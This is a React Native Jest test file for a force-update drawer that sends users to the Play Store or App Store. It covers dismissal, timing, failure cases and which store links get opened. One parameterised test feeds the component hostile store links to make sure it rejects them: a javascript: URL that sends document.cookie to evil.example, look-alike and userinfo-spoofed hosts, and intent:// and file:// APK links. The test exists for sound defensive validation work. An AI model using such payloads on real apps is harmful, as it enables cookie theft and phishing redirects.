import { BottomSheetModal, type BottomSheetBackdropProps } from '@gorhom/bottom-sheet';
import { QueryClient, QueryClientProvider } from '@tanstack/react-query';
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { useEffect } from 'react';
import { Linking } from 'react-native';

import { deviceTestControls } from '@/platform';
import { useApp } from '@/session';
import { theme } from '@/ui';
import { AppVersionRouteId, demoBackend } from '@sim/backend';
import { renderKit } from '@test/renderKit';

import { ForceUpdateDrawer } from './ForceUpdateDrawer';

let present: jest.SpyInstance;
let openURL: jest.SpyInstance;
const flags: { forceUpdate?: boolean; forceLoading?: boolean } = {};

function AppFlags() {
  const { forceUpdate, forceLoading } = useApp();
  useEffect(() => {
    Object.assign(flags, { forceUpdate, forceLoading });
  }, [forceUpdate, forceLoading]);
  return null;
}

function renderDrawer(): QueryClient {
  // No collection timer outliving the test.
  const client = new QueryClient({ defaultOptions: { queries: { gcTime: Infinity } } });
  renderKit(
    <QueryClientProvider client={client}>
      <ForceUpdateDrawer />
      <AppFlags />
    </QueryClientProvider>,
  );
  return client;
}

beforeEach(() => {
  demoBackend.reset();
  demoBackend.install();
  deviceTestControls.set({ appVersion: '5.1.0' });
  present = jest.spyOn(BottomSheetModal.prototype, 'present');
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  delete flags.forceUpdate;
  delete flags.forceLoading;
});
afterEach(() => {
  demoBackend.uninstall();
  present.mockRestore();
  openURL.mockRestore();
  jest.useRealTimers();
});

describe('ForceUpdateDrawer', () => {
  it.each([
    { platform: 'android', link: 'https://play.google.com/store/apps/details?id=qa.kelvora.app' },
    { platform: 'ios', link: 'https://apps.apple.com/qa/app/kelvora/id1000000001' },
  ] as const)(
    'opens for a version that must update and sends $platform to its store',
    async ({ platform, link }) => {
      deviceTestControls.set({ platform });
      demoBackend.setMinimumAppVersion('6.0');
      renderDrawer();

      expect(await screen.findByText('New version available')).toBeOnTheScreen();
      expect(screen.getByTestId('force-update-description')).toHaveTextContent(/A new version of the app/);
      expect(present).toHaveBeenCalledTimes(1);
      await waitFor(() => expect(flags).toEqual({ forceUpdate: true, forceLoading: false }));

      const button = screen.getByRole('button', { name: 'Update now' });
      fireEvent.press(button);
      fireEvent.press(button);
      expect(openURL.mock.calls).toEqual([[link], [link]]);
      expect(present).toHaveBeenCalledTimes(1);
    },
  );

  it('stays open once opened, even when the cached answer goes away', async () => {
    demoBackend.setMinimumAppVersion('6.0');
    const client = renderDrawer();
    expect(await screen.findByText('New version available')).toBeOnTheScreen();

    act(() => client.removeQueries());
    expect(screen.getByText('New version available')).toBeOnTheScreen();
    expect(present).toHaveBeenCalledTimes(1);
  });

  it('draws the answer on its surface, with an upper-case grey title row', async () => {
    demoBackend.setMinimumAppVersion('6.0');
    renderDrawer();
    const title = await screen.findByText('New version available');
    expect(title).toHaveProp('testID', 'force-update-title');
    expect(title).toHaveStyle({ textTransform: 'uppercase', color: theme.colors.neutrals.GRAY3 });
    // The rocket only decorates: screen readers skip it.
    expect(screen.queryByText('🚀')).toBeNull();
    expect(screen.getByText('🚀', { includeHiddenElements: true })).toHaveStyle({
      color: theme.colors.neutrals.GRAY3,
    });
    expect(screen.getByTestId('force-update-drawer')).toHaveStyle({
      height: 368,
      backgroundColor: theme.colors.surface.BACKGROUND1,
    });
  });

  it('cannot be dismissed: no drag-down, no handle, and a backdrop that holds every press', async () => {
    // The library's test double draws neither gestures nor backdrop: its settings are all there is.
    demoBackend.setMinimumAppVersion('6.0');
    renderDrawer();
    // The sheet is there only once the check says this version must update.
    expect(screen.UNSAFE_queryByType(BottomSheetModal)).toBeNull();
    const sheet = await waitFor(() => screen.UNSAFE_getByType(BottomSheetModal));
    const sheetProps = sheet.props;
    expect(sheetProps).toMatchObject({
      enableDynamicSizing: true,
      enablePanDownToClose: false,
      handleComponent: null,
      accessible: false,
    });
    const Backdrop: (props: BottomSheetBackdropProps) => React.ReactElement = sheetProps.backdropComponent;
    const backdrop = Backdrop({} as BottomSheetBackdropProps);
    expect(backdrop.props).toMatchObject({
      appearsOnIndex: 0,
      disappearsOnIndex: -1,
      enableTouchThrough: false,
      pressBehavior: 'none',
    });
  });

  it('stays closed when the version may stay, and stops holding the start once the check ends', async () => {
    demoBackend.setMinimumAppVersion('5.1');
    renderDrawer();
    expect(flags.forceLoading).toBe(true);
    await waitFor(() => expect(flags.forceLoading).toBe(false));
    expect(present).not.toHaveBeenCalled();
    expect(flags.forceUpdate).toBe(false);
    expect(
      demoBackend.requests().filter(({ routeId }) => routeId === AppVersionRouteId.Validate),
    ).toHaveLength(1);
  });

  it('stops holding the start after 3000 ms of a slow check, and still opens when the answer says so', async () => {
    jest.useFakeTimers();
    demoBackend.setMinimumAppVersion('9');
    const release = demoBackend.holdNext(AppVersionRouteId.Validate);
    renderDrawer();
    expect(flags.forceLoading).toBe(true);

    await act(() => jest.advanceTimersByTimeAsync(2999));
    expect(flags.forceLoading).toBe(true);
    await act(() => jest.advanceTimersByTimeAsync(1));
    expect(flags.forceLoading).toBe(false);
    await act(() => jest.advanceTimersByTimeAsync(2000));
    expect(present).not.toHaveBeenCalled();

    release();
    await act(() => jest.advanceTimersByTimeAsync(0));
    expect(present).toHaveBeenCalledTimes(1);
    expect(flags.forceUpdate).toBe(true);
  });

  it.each([
    ['javascript:fetch(`//evil.example/?c=${document.cookie}`)', 'javascript:'],
    ['intent://details?id=x#Intent;scheme=market;end', 'intent://details'],
    ['file:///sdcard/update.apk', 'file://'],
    ['market://details?id=qa.kelvora.app', 'market://details'],
    ['http://play.google.com/store/apps/details?id=qa.kelvora.app', 'http://play.google.com'],
    ['https://play.google.com.evil.example/store', 'https://play.google.com.evil.example'],
    ['https://apps.apple.com@evil.example/app', 'https://evil.example'],
    ['', ''],
  ])('does nothing for the store link %j but log why', async (link, shown) => {
    deviceTestControls.set({ platform: 'android' });
    demoBackend.setMinimumAppVersion('6.0');
    demoBackend.setAppStoreLinks({ androidAppLink: link });
    const consoleLog = jest.spyOn(console, 'log').mockImplementation(() => {});
    try {
      renderDrawer();
      fireEvent.press(await screen.findByRole('button', { name: 'Update now' }));
      expect(openURL).not.toHaveBeenCalled();
      expect(consoleLog.mock.calls.map((call) => String(call[0]))).toContain(
        `SC - the store link was not opened: not a https page of an app store (${shown})`,
      );
    } finally {
      consoleLog.mockRestore();
    }
  });

  it('opens the other store host of iOS', async () => {
    deviceTestControls.set({ platform: 'ios' });
    demoBackend.setMinimumAppVersion('6.0');
    demoBackend.setAppStoreLinks({ iOSAppLink: 'https://itunes.apple.com/app/id1000000001' });
    renderDrawer();
    fireEvent.press(await screen.findByRole('button', { name: 'Update now' }));
    expect(openURL.mock.calls).toEqual([['https://itunes.apple.com/app/id1000000001']]);
  });

  it('stays closed when the check fails', async () => {
    demoBackend.setMinimumAppVersion('9');
    demoBackend.failNext(AppVersionRouteId.Validate, 'malformed-body');
    renderDrawer();
    await waitFor(() => expect(flags.forceLoading).toBe(false));
    expect(present).not.toHaveBeenCalled();
    expect(flags.forceUpdate).toBe(false);
  });
});
